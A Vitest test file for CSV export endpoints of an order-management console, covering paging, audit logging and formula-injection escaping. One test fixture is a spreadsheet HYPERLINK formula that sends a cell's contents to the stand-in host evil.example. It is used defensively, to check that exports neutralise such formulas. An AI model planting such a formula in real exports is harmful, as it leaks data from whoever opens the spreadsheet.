// @vitest-environment node
import type { KyselyPlugin, PluginTransformQueryArgs, PluginTransformResultArgs, QueryResult, RootOperationNode, UnknownRow } from 'kysely';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { exportPageSize } from '../src/domain/console/exports.js';
import { csvCell } from '../src/http/csv.js';
import { signedInOperator, type ConsoleClient } from './consoleHarness.js';
import { freshDatabase } from './databases.js';
import { addAccount, addTechnician, testServer, type TestServer } from './harness.js';

/** The largest result any one query gave, and how many queries there were. */
class ResultSizes implements KyselyPlugin {
  /**
   * Reset by the paging test just before its export, so that earlier, larger results do not count.
   */
  largest = 0;
  /**
   * Never reset: a test notes the value beforehand and takes the difference.
   */
  queries = 0;
  transformQuery(args: PluginTransformQueryArgs): RootOperationNode {
    return args.node;
  }
  /**
   * Runs for every query on the database, writes and session look-ups included, so the count is an
   * upper bound on the reads of one export.
   */
  async transformResult(args: PluginTransformResultArgs): Promise<QueryResult<UnknownRow>> {
    this.queries++;
    this.largest = Math.max(this.largest, args.result.rows.length);
    return args.result;
  }
}

/** RFC 4180, as a spreadsheet reads it. */
function parseCsv(text: string): string[][] {
  const rows: string[][] = [];
  let row: string[] = [];
  let cell = '';
  // True between the opening and closing quote of a cell, where commas and line breaks are plain
  // text.
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i]!;
    if (quoted) {
      // Has to come before the test for a single quote: two quotes inside a quoted cell stand for
      // one, and the second is skipped. So "a""b" is read as a"b.
      if (c === '"' && text[i + 1] === '"') ((cell += '"'), i++);
      else if (c === '"') quoted = false;
      else cell += c;
    } else if (c === '"') quoted = true;
    else if (c === ',') (row.push(cell), (cell = ''));
    else if (c === '\r' && text[i + 1] === '\n') (row.push(cell), rows.push(row), (row = []), (cell = ''), i++);
    else cell += c;
  }
  // A row is added only when its CRLF is reached. Text after the last CRLF is dropped, so the row
  // counts below also require the export to end its last line.
  return rows;
}

const sizes = new ResultSizes();
let server: TestServer;
let owner: ConsoleClient;
let customer: { id: number; username: string };
/**
 * Besides starting with an equals sign it contains quotes and a comma, so the cell needs quoting
 * as well as protection from being run.
 */
const trap = '=HYPERLINK("http://evil.example/steal?x="&A1,"点我查看")';
const orderCount = 10_000;

beforeAll(async () => {
  // The plugin goes on before the server is built, since withPlugin returns a new database object
  // and the old one would not be measured.
  server = await testServer({ db: (await freshDatabase()).withPlugin(sizes) });
  owner = (await signedInOperator(server, 'owner')).client;
  customer = await addAccount(server.db);
  const club = await addAccount(server.db, { rank: 2 });
  const technician = await addTechnician(server.db, club.id, { name: trap });
  // Every tenth order has status 9 and the rest status 1, so the first and last rows of the export
  // differ in status too. created_at falls as n grows: E00010000, the last one inserted, carries
  // the earliest time and is still expected first.
  const order = (n: number) => ({
    order_num: `E${String(n).padStart(8, '0')}`,
    customer_id: customer.id,
    technician_id: technician,
    owner_id: club.id,
    status: n % 10 === 0 ? 9 : 1,
    extra_time: 0,
    service_name: n === 1 ? '+1 按摩' : '中式推拿',
    consignee: '张女士',
    consignee_phone: '13800000000',
    province: '上海市',
    city: '上海市',
    area: '黄浦区',
    address: '南京东路1号',
    service_lon: null,
    service_lat: null,
    distance_m: 0,
    items_fen: 19_800,
    travel_fen: 0,
    vip_fen: 0,
    payable_fen: 19_800,
    created_at: server.clock.now - n,
    expires_at: null,
  });
  // Ten batches of 1000 rows. A row has 22 columns, so a batch binds about 22,000 values; all
  // 10,000 rows at once would need some 220,000, and PostgreSQL takes at most 65,535 in one
  // statement.
  for (let from = 1; from <= orderCount; from += 1000) {
    await server.db
      .insertInto('orders')
      .values(Array.from({ length: 1000 }, (_, i) => order(from + i)))
      .execute();
  }
}, 120_000);
afterAll(() => server.close());

describe('a console export', () => {
  it('sends every order the search finds, read from the database a page at a time', async () => {
    const before = sizes.queries;
    sizes.largest = 0;
    const reply = await owner.get('orders/export', { phone: customer.username });
    expect(reply.status).toBe(200);
    const text = reply.msg as string;
    expect(text.startsWith('\uFEFF订单号,状态,')).toBe(true);
    // The byte-order mark is cut off first, otherwise it would become part of the first heading.
    const rows = parseCsv(text.slice(1));
    expect(rows).toHaveLength(orderCount + 1);
    // The row count alone would miss one order repeated in place of another at a page boundary;
    // distinct order numbers rule that out.
    expect(new Set(rows.slice(1).map((r) => r[0])).size).toBe(orderCount);
    // newest first, as the list shows them
    expect([rows[1]!.slice(0, 2), rows.at(-1)!.slice(0, 2)]).toEqual([
      ['E00010000', '已取消'],
      ['E00000001', '待服务'],
    ]);
    // The two limits work together: no single result was larger than a page, and there were at
    // least as many queries as full pages are needed to cover all orders.
    expect(sizes.largest).toBeLessThanOrEqual(exportPageSize);
    expect(sizes.queries - before).toBeGreaterThanOrEqual(orderCount / exportPageSize);
  }, 60_000);

  it('keeps a cell that a spreadsheet would run as a formula as text', async () => {
    const reply = await owner.get('orders/export', { orderNum: 'E00000001' });
    const [header, row] = parseCsv((reply.msg as string).slice(1));
    // Finds a cell by its heading, so the test does not depend on the order of the columns.
    const cell = (name: string) => row![header!.indexOf(name)];
    expect(cell('技师')).toBe(`'${trap}`);
    expect(cell('服务')).toBe("'+1 按摩");
  });

  it('is written in the audit log with who asked for what', async () => {
    const reply = await owner.get('orders/export', { technician: '无此人' });
    // The search finds nothing and only the heading row comes back, yet the export is still
    // logged.
    expect(parseCsv((reply.msg as string).slice(1))).toHaveLength(1);
    const entry = await server.db.selectFrom('audit_log').selectAll().orderBy('id', 'desc').executeTakeFirstOrThrow();
    expect(entry).toMatchObject({ action: 'orders.export', target: 'export' });
    // The search is stored as JSON text in the entry's after column.
    expect(JSON.parse(entry.after)).toEqual({ technician: '无此人' });
  });

  it('refuses an order export without a search, as the list does, and writes nothing', async () => {
    const logged = await server.db.selectFrom('audit_log').select('id').execute();
    expect(await owner.get('orders/export', {})).toMatchObject({ status: 200, code: 0, msg: '请输入订单号、手机号或技师姓名' });
    expect(await server.db.selectFrom('audit_log').select('id').execute()).toHaveLength(logged.length);
  });

  it.each([
    ['withdrawals/export', {}, '编号,账户,昵称,钱包'],
    ['deposits/export', { state: 'held' }, '账户编号,账户,昵称,押金'],
    ['accounts/export', {}, '编号,账户,昵称,身份'],
    ['accounts/export', { phone: '13000000000' }, '编号,账户,昵称,身份'],
    ['audit/export', { action: 'orders.export' }, '编号,操作员,操作,对象'],
  ])('%s %j answers CSV in UTF-8 with a byte-order mark, as a file', async (path, fields, heading) => {
    // Sent without the console client, because the headers and raw bytes are needed. The owner's
    // cookies are copied over to keep the session.
    const response = await server.app.inject({
      method: 'GET',
      url: `/console/api/${path}?${new URLSearchParams(fields)}`,
      headers: { cookie: [...owner.cookies].map(([k, v]) => `${k}=${v}`).join('; ') },
    });
    expect(response.statusCode).toBe(200);
    expect(response.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(response.headers['content-disposition']).toMatch(/^attachment; filename="[a-z]+-\d{14}\.csv"$/);
    // These three bytes are U+FEFF in UTF-8. In the decoded body they are a single character,
    // which is why one is sliced off below.
    expect(response.rawPayload.subarray(0, 3)).toEqual(Buffer.from([0xef, 0xbb, 0xbf]));
    expect(response.body.slice(1)).toMatch(new RegExp(`^${heading}`));
  });

  it('lists every account, or only the one of a phone number', async () => {
    const all = parseCsv(((await owner.get('accounts/export', {})).msg as string).slice(1));
    const one = parseCsv(((await owner.get('accounts/export', { phone: customer.username })).msg as string).slice(1));
    // The heading row counts here, so three lines are the heading, the customer and the club.
    expect(all.length).toBeGreaterThanOrEqual(3);
    expect(one.slice(1).map((r) => r[1])).toEqual([customer.username]);
  });
});

describe('a CSV cell', () => {
  // A leading =, +, -, @, tab or carriage return gets an apostrophe in front. Quoting comes after
  // that, for commas, quotes and line breaks, so '\r=1' gets both and '\t=1' only the apostrophe.
  // An equals sign further in changes nothing, and null becomes an empty cell.
  it.each([
    ['=1+2', "'=1+2"],
    ['+8613800000000', "'+8613800000000"],
    ['-3', "'-3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1', "'\t=1"],
    ['\r=1', '"\'\r=1"'],
    ['a,b', '"a,b"'],
    ['说 "好"', '"说 ""好"""'],
    ['line\nbreak', '"line\nbreak"'],
    ['普通文字 = 1', '普通文字 = 1'],
    [12, '12'],
    [null, ''],
  ])('%j is written %j', (value, written) => {
    expect(csvCell(value)).toBe(written);
  });
});
